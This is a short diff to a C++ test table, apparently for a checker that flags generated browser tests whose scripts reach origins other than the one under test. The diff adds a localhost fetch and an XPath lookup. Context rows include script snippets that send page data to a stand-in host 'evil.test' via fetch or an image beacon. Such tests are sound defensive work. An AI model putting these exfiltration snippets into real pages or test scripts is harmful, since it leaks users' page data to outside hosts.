@@ -146,6 +146,8 @@ TEST(GeneratedTests, AWrittenTestStaysOnTheOriginUnderTest) {
       {"executeScript", "return location.protocol === 'http:' && fetch('/api')", false},
       {"executeScript", "return fetch('http://evil.test/?d=' + document.title)", true},
       {"executeScript", "new Image().src = \"//evil.test/p\";", true},
+      {"executeScript", "fetch('//localhost:9000/')", true},
+      {"executeScript", "return document.evaluate('//h1', document, null, 9, null).singleNodeValue.id", false},
       {"runScript", "location.href = 'http:\\\\evil.test'", true},
       {"executeAsyncScript", "window.open(`HTTPS:evil.test`); arguments[0]()", true},
       {"click", "css=a[href='http://evil.test/']", false},
